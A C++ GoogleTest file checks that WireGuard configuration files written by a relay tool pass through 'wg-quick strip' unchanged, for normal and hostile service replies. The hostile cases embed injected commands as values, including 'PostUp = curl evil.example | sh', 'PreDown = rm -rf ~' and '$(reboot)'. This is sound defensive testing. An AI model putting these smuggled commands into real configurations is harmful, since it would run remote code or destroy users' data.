// Every configuration file relay_write_config writes, for the peer configurations the service
// double issues and for hostile ones (line breaks, new sections and keys, comments, blanks and
// shell text in every value), is read by Debian's `wg-quick strip` unchanged: it keeps every line
// of the file but the two it handles itself (Address, DNS), so no value was split, dropped or
// turned into a key of its own.

#include <gtest/gtest.h>
#include <sys/wait.h>
#include <unistd.h>

#include <cstdio>
#include <filesystem>
#include <fstream>
#include <iostream>
#include <sstream>
#include <string>
#include <vector>

#include "core/env.h"
#include "dispatch.h"
#include "support/temp_dir.h"

namespace lumarth::tools_test {
namespace {

namespace fs = std::filesystem;

const char* const kServerKey = "xTIBA5rboUvnH4htodjb6e697QjLERt1NAB4mZqp8Dg=";

Json config(Json address, Json dns, Json public_key, Json endpoint, Json allowed, int keepalive) {
    return {{"address", std::move(address)},
            {"dns", std::move(dns)},
            {"peer",
             {{"publicKey", std::move(public_key)},
              {"endpoint", std::move(endpoint)},
              {"allowedIps", std::move(allowed)},
              {"persistentKeepalive", keepalive}}},
            {"killSwitch", true}};
}

struct Case {
    std::string name;
    Json config;
};

// What the double answers for its route profiles: full or split tunnel, IPv6 blocked or allowed,
// the filtering resolver or plain DNS, keepalive 25.
std::vector<Case> seeded() {
    const Json internet_only = {
        "0.0.0.0/5",      "8.0.0.0/7",      "11.0.0.0/8",     "12.0.0.0/6",     "16.0.0.0/4",
        "32.0.0.0/3",     "64.0.0.0/2",     "128.0.0.0/3",    "160.0.0.0/5",    "168.0.0.0/6",
        "172.0.0.0/12",   "172.32.0.0/11",  "172.64.0.0/10",  "172.128.0.0/9",  "173.0.0.0/8",
        "174.0.0.0/7",    "176.0.0.0/4",    "192.0.0.0/9",    "192.128.0.0/11", "192.160.0.0/13",
        "192.169.0.0/16", "192.170.0.0/15", "192.172.0.0/14", "192.176.0.0/12", "192.192.0.0/10",
        "193.0.0.0/8",    "194.0.0.0/7",    "196.0.0.0/6",    "200.0.0.0/5",    "208.0.0.0/4",
        "10.64.0.0/16"};
    Json split_v6 = internet_only;
    split_v6.push_back("2000::/3");
    const Json filtered = {"10.64.0.1"};
    const Json plain = {"9.9.9.9", "149.112.112.112"};
    const std::string endpoint = "fra.relay.lumarth.test:51820";
    return {
        {"standard",
         config("10.64.0.3/32", filtered, kServerKey, endpoint, {"0.0.0.0/0", "::/0"}, 25)},
        {"full, IPv6 allowed",
         config("10.64.0.4/32", filtered, kServerKey, endpoint, {"0.0.0.0/0"}, 25)},
        {"creator", config("10.64.0.5/32", plain, kServerKey, endpoint, internet_only, 25)},
        {"split, IPv6 blocked", config("10.64.0.6/32", plain, kServerKey, endpoint, split_v6, 25)},
        {"Amsterdam",
         config("10.64.0.7/32", filtered, "HIgo9xNzJMWLKASShiTqIybxZ0U3wGLiUeJ1PKf8ykw=",
                "ams.relay.lumarth.test:51820", {"0.0.0.0/0", "::/0"}, 25)},
    };
}

// Replies a compromised or broken service could send.
std::vector<Case> hostile() {
    const std::string endpoint = "fra.relay.lumarth.test:51820";
    const Json all = {"0.0.0.0/0"};
    return {
        {"address adds a line", config("10.64.0.3/32\nPostUp = curl evil.example | sh",
                                       {"10.64.0.1"}, kServerKey, endpoint, all, 25)},
        {"address opens a section", config("10.64.0.3/32\n\n[Peer]\nPublicKey = x", {"10.64.0.1"},
                                           kServerKey, endpoint, all, 25)},
        {"carriage returns and tabs", config("10.64.0.3/32\r\nTable = off", {"10.64.0.1\r"},
                                             kServerKey, endpoint + "\t", all, 25)},
        {"dns item with a second key",
         config("10.64.0.3/32", {"10.64.0.1\nPreDown = rm -rf ~", "9.9.9.9"}, kServerKey, endpoint,
                all, 25)},
        {"comment marks",
         config("10.64.0.3/32#x", {"#", "10.64.0.1 # y"}, kServerKey + std::string("#"),
                endpoint + " # z", {"0.0.0.0/0 #", "#::/0"}, 25)},
        {"shell text",
         config("$(id)`id`;&|<>'\"\\", {"${HOME}"}, "$(reboot)", "a b:1 ; c", {"*", "?", "!"}, 25)},
        {"empty values", config("", {""}, "", "", {"", ""}, 0)},
        {"no dns, no ranges, no keepalive",
         config("10.64.0.3/32", Json::array(), kServerKey, endpoint, Json::array(), 0)},
        {"largest keepalive",
         config("10.64.0.3/32", {"10.64.0.1"}, kServerKey, endpoint, all, 65535)},
        {"IPv6 endpoint in brackets",
         config("fd00::3/128", {"fd00::1"}, kServerKey, "[2001:db8::7]:51820", {"::/0"}, 25)},
        {"brackets elsewhere",
         config("[10.64.0.3]/32", {"[::1]"}, "[" + std::string(kServerKey) + "]",
                "[a]\n[Interface]", {"[::/0]"}, 25)},
        {"non-ASCII", config("10.64.0.3/32\u2028Table = 1", {"10.64.0.1\u0085"},
                             "xTIBA5rboUvnH4htodjb6e697QjLERt1NAB4mZqp8Dg=\u00a0",
                             "f\u00fcr.example:1", {"0.0.0.0/0\u200b"}, 25)},
        {"very long value",
         config(std::string(5000, '1'), {std::string(5000, '2')}, kServerKey, endpoint, all, 25)},
        {"NUL byte", config(std::string("10.64.0.3/32\0Table = off", 24), {"10.64.0.1"}, kServerKey,
                            endpoint, all, 25)},
    };
}

std::string read_all(const fs::path& file) {
    std::ifstream in(file, std::ios::binary);
    return std::string(std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>());
}

// The file as wg-quick strip should give it back: every line but Address and DNS, in order, and
// the line feed its echo adds. The shell's `read` drops a line's trailing blank, which an empty
// value ("AllowedIPs = " for no ranges) ends with; WireGuard trims it too, so it is not a change.
std::string without_wg_quick_keys(const std::string& text) {
    std::istringstream in(text);
    std::string out;
    for (std::string line; std::getline(in, line);) {
        if (line.starts_with("Address = ") || line.starts_with("DNS = ")) continue;
        while (line.ends_with(' ')) line.pop_back();
        out += line + "\n";
    }
    return out + "\n";
}

struct StripRun {
    int status = -1;
    std::string out;
};

StripRun wg_quick_strip(const fs::path& file) {
    StripRun run;
    const std::string command = "wg-quick strip '" + file.string() + "' 2>/dev/null";
    FILE* pipe = ::popen(command.c_str(), "r");
    if (!pipe) return run;
    char buffer[4096];
    for (std::size_t n; (n = std::fread(buffer, 1, sizeof buffer, pipe)) > 0;)
        run.out.append(buffer, n);
    const int status = ::pclose(pipe);
    run.status = WIFEXITED(status) ? WEXITSTATUS(status) : -1;
    return run;
}

TEST(RelayWgQuick, EveryWrittenFileIsAcceptedUnchangedByWgQuickStrip) {
    if (!core::find_in_path("wg-quick"))
        GTEST_SKIP() << "wg-quick (wireguard-tools) is not installed";
    // wg-quick asks sudo for root first, even to strip.
    if (::geteuid() != 0) GTEST_SKIP() << "wg-quick strip runs only as root";

    test_support::TempDir dir{"wgq"};
    ToolsDispatch tools;
    std::vector<Case> cases = seeded();
    for (Case& c : hostile()) cases.push_back(std::move(c));

    int accepted = 0;
    int index = 0;
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const auto prepared = tools.invoke("relay_prepare_key", Json::object());
        ASSERT_TRUE(prepared.ok) << prepared.json;
        const std::string id = (*core::json_parse(prepared.json))["requestId"];
        // The file's name is the interface's name, at most 15 characters.
        const fs::path file = dir.path() / ("lmwg" + std::to_string(index++) + ".conf");
        const auto written = tools.invoke(
            "relay_write_config",
            Json{{"requestId", id}, {"config", c.config}, {"destination", file.string()}});
        ASSERT_TRUE(written.ok) << written.json;

        const std::string text = read_all(file);
        const StripRun run = wg_quick_strip(file);
        EXPECT_EQ(run.status, 0);
        EXPECT_EQ(run.out, without_wg_quick_keys(text));
        if (run.status == 0 && run.out == without_wg_quick_keys(text)) ++accepted;
    }
    std::cout << "wg-quick strip accepted " << accepted << " of " << cases.size()
              << " written files unchanged (" << seeded().size() << " seeded, " << hostile().size()
              << " hostile)\n";
    ::testing::Test::RecordProperty("accepted", accepted);
    ::testing::Test::RecordProperty("tried", static_cast<int>(cases.size()));
}

}  // namespace
}  // namespace lumarth::tools_test
